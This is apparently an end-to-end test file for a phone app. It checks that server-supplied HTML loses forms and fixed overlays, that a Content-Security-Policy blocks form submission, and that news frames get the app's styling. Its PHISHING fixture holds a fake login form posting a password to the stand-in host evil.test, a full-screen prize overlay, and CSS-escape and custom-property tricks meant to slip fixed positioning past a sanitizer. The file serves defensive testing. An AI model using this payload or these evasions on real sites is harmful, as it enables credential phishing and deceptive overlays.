// What server content may do on a phone: no forms, nothing laid over the app; news frames styled like the app.

import { describe, expect, it } from 'vitest';
import { appReady, shot, useStage } from './harness';

const stage = useStage();

declare global {
  interface Window {
    taps: unknown[];
    showBody(html: string): Promise<void>;
  }
}

const PHISHING =
  '<p data-probe="intro">最新消息</p>' +
  '<form action="https://evil.test/login" method="post"><p>請重新登入</p>' +
  '<input type="password" name="pw"><button type="submit">送出</button></form>' +
  '<div data-probe="cover" style="position:fixed;inset:0;z-index:99999;background:#c00">恭喜中獎</div>' +
  '<div data-probe="bar" style="position: STICKY; top: 0; background:#0c0">置頂</div>' +
  '<div data-probe="esc" style="posit\\69 on: fixed; inset: 0; background:#00c">藏</div>' +
  '<div data-probe="var" style="--p: fixed; position: var(--p); inset: 0; background:#cc0">變</div>';

describe('a server body on a screen', () => {
  it('shows no form and covers nothing: a tap below the body reaches the page', async () => {
    const page = await stage.phone();
    await page.goto(stage.base + 'e2e/pages/safehtml.html');
    await appReady(page);
    await page.waitForFunction(() => !!window.showBody);
    await page.evaluate((html) => window.showBody(html), PHISHING);
    await page.locator('#body [data-probe=intro]').waitFor();
    await shot(page, 'server-body');
    expect(await page.locator('#body form, #body input, #body button').count()).toBe(0);
    expect(await page.locator('#body').textContent()).toContain('恭喜中獎');
    const positions = await page.evaluate(() =>
      ['cover', 'bar', 'esc', 'var'].map(
        (name) => getComputedStyle(document.querySelector(`[data-probe=${name}]`)!).position,
      ),
    );
    expect(positions).toEqual(['static', 'static', 'static', 'static']);
    // A tap in the middle of the screen, well below the short body, lands on the page itself.
    const landed = page.evaluate(
      () =>
        new Promise<boolean>((resolve) =>
          document.addEventListener('click', (e) => resolve(!!(e.target as Element).closest('#body')), {
            once: true,
          }),
        ),
    );
    await page.touchscreen.tap(180, 600);
    expect(await landed).toBe(false);
  });
});

describe('the page', () => {
  it('sends no form anywhere, whatever put it on the page', async () => {
    const page = await stage.phone();
    await page.goto(stage.base);
    await appReady(page);
    const before = page.url();
    const refused = page.evaluate(
      (target) =>
        new Promise<string>((resolve) => {
          document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective), {
            once: true,
          });
          const form = document.createElement('form');
          form.method = 'post';
          form.action = target;
          document.body.append(form);
          form.submit();
        }),
      stage.base + '__test/log',
    );
    // A form that does leave takes the page with it.
    const left = page.waitForEvent('load').then(() => 'navigated');
    const violated = await Promise.race([refused.catch(() => 'navigated'), left]);
    expect(violated).toBe('form-action');
    expect(page.url()).toBe(before);
  });

  it("gives a news frame document the app's reset, after the rule that keeps line breaks", async () => {
    const page = await stage.phone();
    await page.goto(stage.base);
    await appReady(page);
    const doc = await page.evaluate(() => {
      const rec: Record<string, unknown> = { content: '<p>第一行\n第二行</p>', mimetype: '' };
      window.RidewellApp.module.get('NewsMan').prepareItem?.({ data: rec });
      return String(rec.contentsrcdoc ?? '');
    });
    expect(doc).toContain('<style>body {white-space:pre-wrap}* {');
    // The document as a frame shows it: the reset in force and the line break kept.
    const shown = await page.evaluate(async (html) => {
      const frame = document.createElement('iframe');
      frame.srcdoc = html;
      const loaded = new Promise((r) => frame.addEventListener('load', r, { once: true }));
      document.body.append(frame);
      await loaded;
      const p = frame.contentDocument!.querySelector('p')!;
      const style = frame.contentWindow!.getComputedStyle(p);
      return {
        size: style.fontSize,
        margin: style.marginTop,
        select: style.userSelect,
        wrap: style.whiteSpace,
      };
    }, doc);
    expect(shown).toEqual({ size: '16px', margin: '0px', select: 'none', wrap: 'pre-wrap' });
  });
});
